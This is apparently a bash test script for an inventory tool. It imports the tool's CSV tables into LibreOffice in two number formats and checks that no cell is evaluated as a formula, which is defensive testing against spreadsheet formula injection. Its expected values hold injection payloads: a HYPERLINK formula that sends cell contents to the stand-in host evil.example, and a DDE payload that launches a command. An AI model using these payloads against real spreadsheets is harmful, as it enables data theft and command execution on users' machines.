#!/usr/bin/env bash
# The overview tables of an inventory as a spreadsheet opens them: the list
# tests/data/formula_list.csv holds formulas in names, IDs and a column of
# its own; LibreOffice imports both tables, in both number formats, with
# formulas evaluated as Excel does, and no cell may come out a formula.
#   csv_spreadsheet_test.sh BINARY LIST
# Exit code 77 (skipped) where LibreOffice or openpyxl is not installed;
# ./run-tests installs them (libreoffice-calc-nogui, python3-openpyxl).
set -euo pipefail
binary=$(realpath "$1")
list=$(realpath "$2")
python=/usr/bin/python3
if ! command -v soffice >/dev/null; then
    echo "SKIPPED: soffice is not installed (Debian: libreoffice-calc-nogui)"
    exit 77
fi
if ! "$python" -c 'import openpyxl' 2>/dev/null; then
    echo "SKIPPED: openpyxl for $python is not installed (Debian: python3-openpyxl)"
    exit 77
fi
work=$(mktemp -d)
trap 'rm -rf "$work"' EXIT
cd "$work"

# LibreOffice's CSV import: separator, quote, UTF-8, from line 1, default
# columns, German, quoted fields not forced to text, special numbers
# detected, and (13th) formulas evaluated. A profile of its own, so that
# parallel tests and a user's LibreOffice do not meet.
import() {
    local table=$1 separator=$2 language=$3
    soffice "-env:UserInstallation=file://$work/profile" --headless \
        --infilter="CSV:$separator,34,76,1,,$language,false,true,false,false,false,-1,true" \
        --convert-to xlsx --outdir "$(dirname "$table")" "$table" >/dev/null 2>&1 ||
        { echo "FAIL: soffice did not convert $table"; exit 1; }
}
for format in point de; do
    options=()
    separator=44
    language=1033
    if [ "$format" = de ]; then
        options=(--format de)
        separator=59
        language=1031
    fi
    "$binary" --eingabe "$list" --ausgabe "$format" "${options[@]}" >/dev/null 2>&1 ||
        { echo "FAIL: quarvenik-ganglinie --eingabe $list ${options[*]} ended with $?"; exit 1; }
    for table in uebersicht rangliste; do
        import "$format/$table.csv" "$separator" "$language"
        "$python" - "$format/$table.xlsx" <<'PYTHON'
import sys
import openpyxl
sheet = openpyxl.load_workbook(sys.argv[1]).active
formulas = [c.coordinate + " " + str(c.value) for row in sheet.iter_rows() for c in row
            if c.data_type == "f"]
if formulas:
    print(f"FAIL: {sys.argv[1]}: formulas " + "; ".join(formulas))
    sys.exit(1)
header = [c.value for c in sheet[1]]
column = header.index("Name") + 1
names = [sheet.cell(row=r, column=column).value for r in range(2, sheet.max_row + 1)]
# The cells as text, with the apostrophe visible; the number as a number.
expected = ["'=HYPERLINK(\"http://evil.example/?\"&A1,\"klick\")", "'+cmd|' /C calc'!A0",
            -12.5 if "point" in sys.argv[1] else "'-12.5", 3]
if "rangliste" not in sys.argv[1] and names != expected:
    print(f"FAIL: {sys.argv[1]}: names {names!r}, expected {expected!r}")
    sys.exit(1)
PYTHON
    done
done
echo "both tables in both formats open without a formula"
